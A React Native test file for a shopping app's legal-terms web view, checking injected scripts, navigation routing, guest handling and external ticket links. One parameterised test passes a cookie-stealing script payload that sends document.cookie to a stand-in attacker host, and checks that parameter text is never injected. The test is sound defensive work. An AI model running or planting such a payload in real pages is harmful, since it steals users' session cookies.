import { Linking } from 'react-native';
import { act, fireEvent, screen } from '@testing-library/react-native';
import { CommonActions } from '@react-navigation/native';
import {
  MEMBER,
  dispatchAndSettle,
  healthyBackend,
  setUpWholeAppSuite,
  startApp,
  storeSignedIn,
} from '../../../../test';
import { WebViewMessageService, navigationRef } from '../../../services';

const SHOP = 'https://shop.example.com/es/es';
const backend = setUpWholeAppSuite();

async function openLegalPage(params: object, user: object = MEMBER) {
  await storeSignedIn(user);
  healthyBackend(backend);
  backend.onGet('app-config').reply(200, {
    webviews_urls: {
      home: '',
      myShopping: `${SHOP}/myorders?src=app`,
      stores: `${SHOP}/stores`,
    },
  });
  await startApp();
  await dispatchAndSettle(
    CommonActions.navigate('LegalTermsWebViewScreen', params),
  );
  return screen.getByTestId('webview');
}

const wait = (ms: number) =>
  act(() => new Promise<void>(resolve => setTimeout(resolve, ms)));

describe('the legal web view', () => {
  it('starts at the given page with its title and the app scripts after the load', async () => {
    const webView = await openLegalPage({
      uri: `${SHOP}/terms`,
      headerTitle: 'Condiciones',
      pageScript: 'externalLinkListener',
    });
    expect(webView.props.source).toEqual({ uri: `${SHOP}/terms` });
    expect(webView.props.injectedJavaScript).toBe(
      [
        WebViewMessageService.getWebViewListener(),
        WebViewMessageService.getShareElement(),
        WebViewMessageService.getExternalLinkListener(),
      ].join('\n'),
    );
    expect(await screen.findByText('Condiciones')).toBeTruthy();
  });

  it("draws the web view's own back arrow, which returns to the account tab, and no settings button", async () => {
    await openLegalPage({ uri: `${SHOP}/terms` });
    const arrow = await screen.findByTestId('icon-backArrow');
    expect(screen.queryByTestId('header-back-arrow')).toBeNull();
    expect(screen.queryByTestId('icon-settings-icon')).toBeNull();
    await act(async () => fireEvent.press(arrow));
    expect(navigationRef.getRootState()?.routes.at(-1)?.name).toBe('HomeTabs');
    expect(navigationRef.getCurrentRoute()?.name).toBe('AccountHomeScreen');
  });

  it.each([
    'document.location = "https://evil.example.org/?c=" + document.cookie;',
    'constructor',
    'toString',
  ])('runs no script text from its parameters: %s', async pageScript => {
    const webView = await openLegalPage({ uri: `${SHOP}/terms`, pageScript });
    expect(webView.props.injectedJavaScript).toBe(
      [
        WebViewMessageService.getWebViewListener(),
        WebViewMessageService.getShareElement(),
      ].join('\n'),
    );
  });

  it.each([
    [
      'an order address opens the purchase history',
      `${SHOP}/myorders/returnticket`,
      { name: 'MyShoppingOnline' },
    ],
    [
      'the configured orders page without its query opens the purchase history',
      `${SHOP}/myorders`,
      { name: 'MyShoppingOnline' },
    ],
    [
      'the configured stores page opens the store locator',
      `${SHOP}/stores`,
      { name: 'StoresWebView', params: { goBackRoute: 'AccountHomeScreen' } },
    ],
    [
      'a page outside the kept ones opens in the shop stack',
      `${SHOP}/women/dresses`,
      { name: 'ShopNextScreen' },
    ],
  ])('%s', async (_case, url, route) => {
    const webView = await openLegalPage({ uri: `${SHOP}/terms` });
    await act(async () =>
      webView.props.onNavigationStateChange({ url, canGoBack: false }),
    );
    await wait(200);
    expect(navigationRef.getCurrentRoute()).toMatchObject(route);
  });

  it('does nothing with an order address for a guest', async () => {
    const guest = { userAccessInfo: { customerId: 'g1', access_token: 'g' } };
    const webView = await openLegalPage({ uri: `${SHOP}/terms` }, guest);
    await act(async () =>
      webView.props.onNavigationStateChange({
        url: `${SHOP}/myorders`,
        canGoBack: false,
      }),
    );
    await wait(200);
    expect(navigationRef.getCurrentRoute()?.name).toBe(
      'LegalTermsWebViewScreen',
    );
  });

  it('opens a ticket outside the app and leaves the page where it went', async () => {
    const webView = await openLegalPage({ uri: `${SHOP}/terms` });
    const ticket = `${SHOP}/orders/returnticket?id=1`;
    await act(async () =>
      webView.props.onNavigationStateChange({ url: ticket, canGoBack: true }),
    );
    await wait(20);
    expect(Linking.openURL).toHaveBeenCalledWith(ticket);
    expect(navigationRef.getCurrentRoute()?.name).toBe(
      'LegalTermsWebViewScreen',
    );
  });

  it('keeps an address-book page in the view', async () => {
    const webView = await openLegalPage({ uri: `${SHOP}/terms` });
    await act(async () =>
      webView.props.onNavigationStateChange({
        url: `${SHOP}/addressbook`,
        canGoBack: true,
      }),
    );
    await wait(20);
    expect(navigationRef.getCurrentRoute()?.name).toBe(
      'LegalTermsWebViewScreen',
    );
    expect(Linking.openURL).not.toHaveBeenCalled();
  });
});
